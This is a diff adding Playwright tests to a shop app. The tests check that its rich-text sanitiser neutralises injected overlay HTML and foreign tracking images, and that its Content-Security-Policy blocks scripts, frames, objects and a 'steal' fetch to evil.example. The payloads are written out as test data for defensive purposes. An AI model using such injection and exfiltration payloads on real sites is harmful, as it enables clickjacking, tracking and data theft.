@@ -402,3 +402,100 @@ test.describe('what a layout carries cannot act on its own', () => {
     expect(new URL(app.url()).host).toBe(new URL(standIn.url).host)
   })
 })
+
+test.describe('rich text stays in its box', () => {
+  test('a fixed layer over the screen is drawn in the flow; a picture from another host never loads', async ({
+    app,
+    standIn,
+  }) => {
+    const foreign: string[] = []
+    app.on('request', (r) => {
+      if (new URL(r.url()).host !== new URL(standIn.url).host) foreign.push(r.url())
+    })
+    await customLayout(standIn, [
+      {
+        type: 'text',
+        componentContent: {
+          title: '文本',
+          content:
+            '<div style="position:fixed;inset:0;z-index:2147483647;background-color:rgba(255,0,0,.4);color:#c00">盖住全屏</div>' +
+            '<p style="transform:translateY(-300px);font-weight:700">上移</p>' +
+            '<p class="van-overlay">借用样式</p>' +
+            '<img alt="外站" src="https://tracker.example/p.gif">' +
+            '<img alt="本站" src="/static/demo/goods-1.png" style="width:120px;background:url(https://tracker.example/b.gif)">',
+        },
+      },
+    ])
+    await openApp(app, standIn.url)
+    const page = home(app)
+    const box = page.locator('.xh-canvas-text .xh-rich-text')
+    await expect(box).toContainText('盖住全屏')
+    const layer = box.getByText('盖住全屏')
+    expect(await layer.evaluate((el) => getComputedStyle(el).position)).toBe('static')
+    expect(await layer.getAttribute('style')).toBe('background-color: rgba(255,0,0,.4); color: #c00')
+    expect(await box.getByText('上移').evaluate((el) => getComputedStyle(el).transform)).toBe('none')
+    expect(await box.getByText('借用样式').getAttribute('class')).toBeNull()
+    const within = await box.evaluate((el) => {
+      const outer = el.getBoundingClientRect()
+      return [...el.querySelectorAll('*')].every((child) => {
+        const r = child.getBoundingClientRect()
+        return r.top >= outer.top && r.bottom <= outer.bottom + 1 && r.left >= outer.left && r.right <= outer.right + 1
+      })
+    })
+    expect(within).toBe(true)
+
+    await expect(box.getByAltText('外站')).toHaveCount(0)
+    const own = box.getByAltText('本站')
+    await expect(own).toHaveAttribute('src', new URL('/static/demo/goods-1.png', standIn.url).href)
+    await expect.poll(() => own.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)
+    expect(await own.getAttribute('style')).toBe('width: 120px')
+
+    // The tab bar still takes the tap.
+    await app.locator('.xh-tabbar').getByText('分类', { exact: true }).click()
+    await expect.poll(() => stackRoutes(app)).toEqual(['root/goodsCategory/goodsCategory'])
+    expect(foreign).toEqual([])
+    await app.locator('.xh-tabbar').getByText('岫禾', { exact: true }).click()
+    await page.screenshot({ path: test.info().outputPath('rich-text-in-its-box.png') })
+  })
+})
+
+test.describe("the page's Content-Security-Policy", () => {
+  test('behind the sanitiser it refuses foreign pictures, scripts, frames, connections and objects', async ({
+    browser,
+    standIn,
+  }) => {
+    // A page of its own: the refusals are the point here, where every other road must have none.
+    const context = await browser.newContext()
+    const page = await context.newPage()
+    // Chromium names a refused request too, but it never gets an answer.
+    const foreign: string[] = []
+    page.on('response', (r) => {
+      if (new URL(r.url()).host !== new URL(standIn.url).host) foreign.push(r.url())
+    })
+    await page.goto(standIn.url + '/')
+    await page.waitForFunction(() => !!window.__xh?.ready)
+    // The start-up script ran under the policy: it is allowed by its hash.
+    expect(await page.evaluate(() => typeof window.__xhEarly)).toBe('object')
+    const refused = await page.evaluate(async () => {
+      const seen: string[] = []
+      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective))
+      const add = (html: string) => document.body.insertAdjacentHTML('beforeend', html)
+      add('<img src="https://tracker.example/p.gif">')
+      add('<iframe src="https://evil.example/"></iframe>')
+      add('<object data="https://evil.example/x.swf"></object>')
+      const script = document.createElement('script')
+      script.src = 'https://evil.example/x.js'
+      document.body.appendChild(script)
+      const inline = document.createElement('script')
+      inline.textContent = 'window.__inline = 1'
+      document.body.appendChild(inline)
+      await fetch('https://evil.example/steal').catch(() => undefined)
+      await new Promise((r) => setTimeout(r, 300))
+      return { seen: [...new Set(seen)].sort(), inline: (window as unknown as { __inline?: number }).__inline }
+    })
+    expect(refused.inline).toBeUndefined()
+    expect(refused.seen).toEqual(['connect-src', 'frame-src', 'img-src', 'object-src', 'script-src-elem'])
+    expect(foreign).toEqual([])
+    await context.close()
+  })
+})
